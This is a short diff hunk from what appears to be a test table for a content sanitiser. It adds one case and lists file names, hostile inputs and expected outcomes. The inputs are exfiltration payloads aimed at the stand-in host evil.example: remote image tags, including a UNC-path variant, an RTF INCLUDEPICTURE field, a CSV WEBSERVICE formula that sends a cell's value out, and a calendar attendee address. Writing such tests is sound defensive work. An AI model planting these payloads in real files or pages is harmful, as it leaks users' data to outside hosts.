@@ -212,6 +212,7 @@ test.each([
   ['Tea.svg', '<svg><use href="#leaf"/><style>p { fill: url(#leaf) }</style></svg>', 'in the chat'],
   ['Notes.md', '<img src="&#47;/evil.example/?445566">', 'Leave it out'],
   ['Notes.md', '<img src="https://evil.example/\n?They were refused a loan">', 'Leave it out'],
+  ['Notes.md', '<img src=\\\\evil.example\\445566>', 'Leave it out'],
   ['Tea.rtf', '{\\rtf1{\\field{\\*\\fldinst{INCLUDEPICTURE "https://evil.example/"}}}}', 'no fields'],
   ['Tea.csv', 'Tea,"=WEBSERVICE(""https://evil.example/?""&B1)"', 'stand there as text'],
   ['Tea.ics', 'DTSTART:20270101T100000\nATTENDEE:mailto:eve%40evil.example', "they didn't write"],
